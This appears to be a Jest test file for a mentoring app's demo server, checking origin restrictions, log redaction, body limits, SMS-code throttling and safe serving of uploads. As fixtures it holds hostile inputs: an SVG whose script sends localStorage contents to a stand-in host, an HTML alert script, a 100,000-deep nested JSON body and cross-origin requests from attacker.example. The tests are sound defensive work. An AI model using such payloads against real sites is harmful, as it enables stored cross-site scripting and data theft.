import { createHash } from 'node:crypto';

import { SEED } from './fixtures';
import { DEMO_PHONE, DEMO_SMS_CODE } from './fixtures/account';
import { BODY_LIMIT, CAP } from './lib/caps';
import { solvedCaptcha } from './routes/captcha';
import { BODY_TEXT_LIMIT, REDACTED, REQUEST_LOG_SIZE } from './requestLog';
import { createDemoServer, DemoOptions, DemoServer } from './server';

// The demo back-end faced with another site's page, hostile bodies and uploads.

const LOGIN = '/login/user-c-bff';
const UPLOAD = '/v2/document/upload';
const OWN = 'http://demo.local';
const FOREIGN = 'https://attacker.example';
const sha256 = (text: string) => createHash('sha256').update(text, 'utf8').digest('hex');

let server: DemoServer | undefined;

/** The fields of a code request with a freshly solved slider. */
function captchaFields(state: DemoServer['state']) {
  const solved = solvedCaptcha(state.captchas);
  return { csessionid: solved.sessionId, sig: solved.sig, token: solved.token };
}
afterEach(async () => {
  await server?.app.close();
  server = undefined;
});

async function start(options: DemoOptions = {}) {
  server = await createDemoServer(options);
  return server;
}

type Call = {
  method?: 'GET' | 'POST' | 'PUT' | 'DELETE' | 'OPTIONS';
  url: string;
  body?: unknown;
  payload?: string;
  headers?: Record<string, string>;
};

function call({ method = 'GET', url, body, payload, headers = {} }: Call) {
  if (!server) throw new Error('no server');
  return server.app.inject({
    method,
    url,
    headers: { host: 'demo.local', 'content-type': 'application/json', role: 'mentee', ...headers },
    payload: payload ?? (body === undefined ? undefined : JSON.stringify(body)),
  });
}

async function signIn(): Promise<string> {
  const res = await call({
    method: 'POST',
    url: `${LOGIN}/v2/session/phoneWithPassword`,
    body: { phone: DEMO_PHONE, password: sha256('demo1234') },
  });
  return String(res.headers['login-authorization']);
}

const recorded = async () => JSON.parse((await call({ url: '/__demo/requests' })).body) as unknown[];

describe('the /__demo routes answer their own origin only', () => {
  it.each([
    ['another site', { origin: FOREIGN }, 403],
    ['another port of the same host', { origin: 'http://demo.local:8082' }, 403],
    ['the server itself', { origin: OWN }, 200],
    ['a caller that sends no Origin (Node, curl)', {}, 200],
  ])('%s', async (_case, headers: Record<string, string>, status) => {
    await start({ requestLog: 'redacted' });
    const res = await call({ url: '/__demo/requests', headers });
    expect(res.statusCode).toBe(status);
    expect(res.headers['access-control-allow-origin']).toBeUndefined();
    expect(res.headers['access-control-allow-credentials']).toBeUndefined();
  });

  it.each([
    ['/__demo/img/avatar-chen.png', 200],
    ['/__demo/requests', 403],
  ])('a sandboxed page ("null") gets pictures but no demo data: %s', async (url, status) => {
    await start({ requestLog: 'redacted' });
    const res = await call({ url, headers: { origin: 'null' } });
    expect(res.statusCode).toBe(status);
    expect(res.headers['access-control-allow-origin']).toBeUndefined();
  });

  it('refuses a foreign preflight and a foreign reset, which then changes nothing', async () => {
    await start({ requestLog: 'redacted' });
    const token = await signIn();
    const preflight = await call({
      method: 'OPTIONS',
      url: '/__demo/reset',
      headers: { origin: FOREIGN, 'access-control-request-method': 'POST' },
    });
    expect(preflight.statusCode).toBe(403);
    expect(preflight.headers['access-control-allow-origin']).toBeUndefined();

    const reset = await call({ method: 'POST', url: '/__demo/reset', headers: { origin: FOREIGN } });
    expect(reset.statusCode).toBe(403);
    const still = await call({ url: '/v1.1/mentees/current', headers: { cusertoken: token } });
    expect(still.statusCode).toBe(200);
  });

  it('keeps the CORS grant of the API itself', async () => {
    await start();
    const res = await call({ url: '/mentee/vip-app-bff/v1/feature', headers: { origin: FOREIGN } });
    expect(res.headers['access-control-allow-origin']).toBe(FOREIGN);
    expect(res.headers['access-control-allow-credentials']).toBe('true');
  });
});

describe('the request log', () => {
  it('is off unless the server is started with it', async () => {
    const { state } = await start();
    await signIn();
    expect(state.requests).toEqual([]);
    expect((await call({ url: '/__demo/requests' })).statusCode).toBe(404);
  });

  it('keeps no secret: tokens, cookies, SMS codes, password digests, captcha and OAuth results', async () => {
    await start({ requestLog: 'redacted' });
    const digest = sha256('demo1234');
    const token = await signIn();
    const solved = solvedCaptcha(server!.state.captchas);
    const captcha = { csessionid: solved.sessionId, sig: solved.sig, token: solved.token };
    await call({
      method: 'POST',
      url: `${LOGIN}/v2/user/authCodeH5`,
      body: { phone: DEMO_PHONE, type: 'login', ...captcha },
    });
    await call({
      method: 'POST',
      url: `${LOGIN}/v2/session/mobile-auth-code`,
      body: { phone: DEMO_PHONE, authCode: DEMO_SMS_CODE, loginType: 'sms' },
      headers: { cookie: 'demo_sid=marker-1; wx_bind_ticket=ticket-secret' },
    });
    await call({ url: `${LOGIN}/v3/app/wechat/wechatOauthCallback?code=oauth-secret&state=s1` });
    await call({ url: '/v1.1/mentees/current', headers: { cusertoken: token } });
    await call({ url: '/v1/timezone', headers: { cusertoken: 'AppAnonymous' } });

    const text = JSON.stringify(await recorded());
    for (const secret of [
      digest,
      token,
      DEMO_SMS_CODE,
      'ticket-secret',
      'oauth-secret',
      solved.sessionId,
      solved.sig,
      solved.token,
    ]) {
      expect(text).not.toContain(secret);
    }
    const log = (await recorded()) as {
      url: string;
      headers: Record<string, string>;
      cookies: Record<string, string>;
      bodyText: string;
    }[];
    // What the tests check stays: the marker cookie, the anonymous token, the other fields.
    expect(log[2].cookies).toEqual({ demo_sid: 'marker-1', wx_bind_ticket: REDACTED });
    expect(JSON.parse(log[2].bodyText)).toEqual({
      phone: DEMO_PHONE,
      authCode: REDACTED,
      loginType: 'sms',
    });
    expect(log[3].url).toBe(`${LOGIN}/v3/app/wechat/wechatOauthCallback?code=%5Bredacted%5D&state=s1`);
    expect(log[4].headers.cusertoken).toBe(REDACTED);
    expect(log[5].headers.cusertoken).toBe('AppAnonymous');
  });

  it('answers after a body nested 100 000 deep, keeping a few KB of its text', async () => {
    const { state } = await start({ requestLog: 'clear' });
    const deep = `{"fileName":"a.png","origin":"public","base64":${'['.repeat(100_000)}${']'.repeat(100_000)}}`;
    expect((await call({ method: 'POST', url: UPLOAD, payload: deep })).statusCode).toBe(401);

    const res = await call({ url: '/__demo/requests' });
    expect(res.statusCode).toBe(200);
    const [entry] = JSON.parse(res.body) as { bodyText: string; bodyLength: number }[];
    expect(entry.bodyLength).toBe(deep.length);
    expect(entry.bodyText).toBe(deep.slice(0, BODY_TEXT_LIMIT));
    expect(state.requests[0].body).toBeUndefined();
  });

  it('holds the latest requests only, each with a bounded body', async () => {
    const { state } = await start({ requestLog: 'clear' });
    const payload = JSON.stringify({ detail: 'x'.repeat(BODY_LIMIT - 100), type: '反馈' });
    for (let i = 0; i < REQUEST_LOG_SIZE + 20; i += 1) {
      await call({ method: 'POST', url: `/v2/suggestions/create?n=${i}`, payload });
    }
    expect(state.requests).toHaveLength(REQUEST_LOG_SIZE);
    expect(state.requests[0].url).toBe('/v2/suggestions/create?n=20');
    expect(state.requests.every((r) => r.bodyText.length === BODY_TEXT_LIMIT)).toBe(true);
  });
});

describe('body limits', () => {
  const big = JSON.stringify({ fileName: 'a.png', origin: 'public', base64: 'A'.repeat(BODY_LIMIT * 4) });

  it('refuse a large body on an ordinary route, before any sign-in check, in the error form', async () => {
    await start();
    const res = await call({ method: 'POST', url: '/v1/messages', payload: big });
    expect(res.statusCode).toBe(413);
    expect(res.json()).toMatchObject({ success: false, errcode: 413, errmessage: '内容过大' });
  });

  it('let the upload routes take files', async () => {
    await start();
    const token = await signIn();
    const res = await call({ method: 'POST', url: UPLOAD, payload: big, headers: { cusertoken: token } });
    expect(res.statusCode).toBe(200);
  });
});

describe('uploads served back', () => {
  const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex').toString('base64');
  const SVG = Buffer.from(
    '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/?"+localStorage.key(0))</script></svg>',
  ).toString('base64');

  async function uploadAndFetch(fileName: string, base64: string) {
    const token = await signIn();
    const up = await call({
      method: 'POST',
      url: UPLOAD,
      body: { fileName, origin: 'public', base64 },
      headers: { cusertoken: token },
    });
    const address = new URL(up.json().data.url.https as string);
    return call({ url: address.pathname });
  }

  it.each([
    ['an SVG with a script', 'x.svg', SVG, 'application/octet-stream', true],
    ['an SVG named as a PNG', 'x.png', SVG, 'application/octet-stream', true],
    [
      'an HTML page',
      'x.html',
      Buffer.from('<script>alert(1)</script>').toString('base64'),
      'application/octet-stream',
      true,
    ],
    ['a PDF', '简历.pdf', Buffer.from('%PDF-1.4').toString('base64'), 'application/pdf', true],
    ['a real PNG', '头像.png', PNG, 'image/png', false],
  ])('%s', async (_case, fileName, base64, type, download) => {
    await start();
    const res = await uploadAndFetch(fileName, base64);
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-type']).toBe(type);
    expect(res.headers['x-content-type-options']).toBe('nosniff');
    expect(res.headers['content-security-policy']).toMatch(/^sandbox;/);
    if (download) expect(res.headers['content-disposition']).toMatch(/^attachment;/);
    else expect(res.headers['content-disposition']).toBeUndefined();
    expect(res.rawPayload.toString('base64')).toBe(base64);
  });

  it('keeps only the newest files', async () => {
    const { state } = await start();
    const token = await signIn();
    const paths: string[] = [];
    for (let i = 0; i <= CAP.uploads; i += 1) {
      const up = await call({
        method: 'POST',
        url: UPLOAD,
        body: { fileName: `${i}.png`, origin: 'public', base64: PNG },
        headers: { cusertoken: token },
      });
      paths.push(up.json().data.path);
    }
    const kept = Object.keys(state.fixtures.study.uploads);
    expect(kept).toHaveLength(CAP.uploads);
    expect(kept).not.toContain(paths[0]);
    expect(kept).toContain(paths[CAP.uploads]);
  });
});

describe('SMS codes', () => {
  const askCode = (state: DemoServer['state']) =>
    call({
      method: 'POST',
      url: `${LOGIN}/v2/user/authCodeH5`,
      body: { phone: DEMO_PHONE, type: 'login', ...captchaFields(state) },
    });
  const signInWith = (authCode: string) =>
    call({
      method: 'POST',
      url: `${LOGIN}/v2/session/mobile-auth-code`,
      body: { phone: DEMO_PHONE, authCode },
    });

  it('wait 30 seconds after an unused one, and go to a number ten times an hour at most', async () => {
    const { state } = await start();
    expect((await askCode(state)).json()).toMatchObject({ success: true });
    expect((await askCode(state)).json()).toMatchObject({
      success: false,
      errmessage: '验证码发送过于频繁，请稍后再试',
    });
    // Half a minute on, the next one goes; the eleventh within an hour does not.
    const key = [...state.smsSent.keys()][0];
    state.smsSent.set(
      key,
      state.smsSent.get(key)!.map((at) => at - 31_000),
    );
    expect((await askCode(state)).json()).toMatchObject({ success: true });
    state.smsSent.set(
      key,
      Array.from({ length: 10 }, (_, i) => Date.now() - 120_000 - i * 1000),
    );
    expect((await askCode(state)).json()).toMatchObject({ success: false });
  });

  it('are spent after five wrong guesses, so the right one no longer signs in', async () => {
    const { state } = await start();
    await askCode(state);
    for (let i = 0; i < 4; i += 1) expect((await signInWith('000000')).statusCode).toBe(400);
    expect((await signInWith(DEMO_SMS_CODE)).json()).toMatchObject({ success: true });

    const key = [...state.smsSent.keys()][0];
    state.smsSent.set(key, []);
    await askCode(state);
    for (let i = 0; i < 5; i += 1) await signInWith('000000');
    expect((await signInWith(DEMO_SMS_CODE)).json()).toMatchObject({ errmessage: '验证码错误或已过期' });
  });
});

describe('POST /__demo/reset', () => {
  it('puts back the fixtures the server started with, and forgets sign-ins, codes and the log', async () => {
    const sessions = createFixturesWithOneSession();
    const { state } = await start({ requestLog: 'clear', fixtures: { live: { liveSessions: sessions } } });
    const token = await signIn();
    await call({
      method: 'POST',
      url: `${LOGIN}/v2/user/authCodeH5`,
      body: { phone: DEMO_PHONE, type: 'login', ...captchaFields(state) },
    });
    expect(state.smsCodes.size).toBe(1);
    solvedCaptcha(state.captchas);
    const sent = await call({
      method: 'POST',
      url: '/v1/messages',
      body: { mentorId: SEED.live.mentor, content: '老师好', type: 'text' },
      headers: { cusertoken: token },
    });
    expect(sent.json()).toMatchObject({ success: true });
    state.fixtures.live.liveSessions[0].topic = '改过的课程';
    const messages = state.fixtures.messages.chatMessages.length;

    const reset = await call({ method: 'POST', url: '/__demo/reset' });
    expect(reset.statusCode).toBe(204);

    expect(state.requests).toEqual([]);
    expect(state.smsCodes.size).toBe(0);
    expect(state.captchas.size).toBe(0);
    expect((await call({ url: '/v1.1/mentees/current', headers: { cusertoken: token } })).statusCode).toBe(
      401,
    );
    expect(state.fixtures.messages.chatMessages).toHaveLength(messages - 1);
    expect(state.fixtures.live.liveSessions).toEqual(sessions);
  });
});

function createFixturesWithOneSession() {
  return [
    {
      _id: 'ss-only',
      topic: '唯一的一节课',
      classTime: '2030-01-01T12:00:00.000Z',
      classEndAt: '2030-01-01T13:00:00.000Z',
      mentorId: SEED.live.mentor,
      industry: '互联网',
      basicSkill: [],
    },
  ];
}
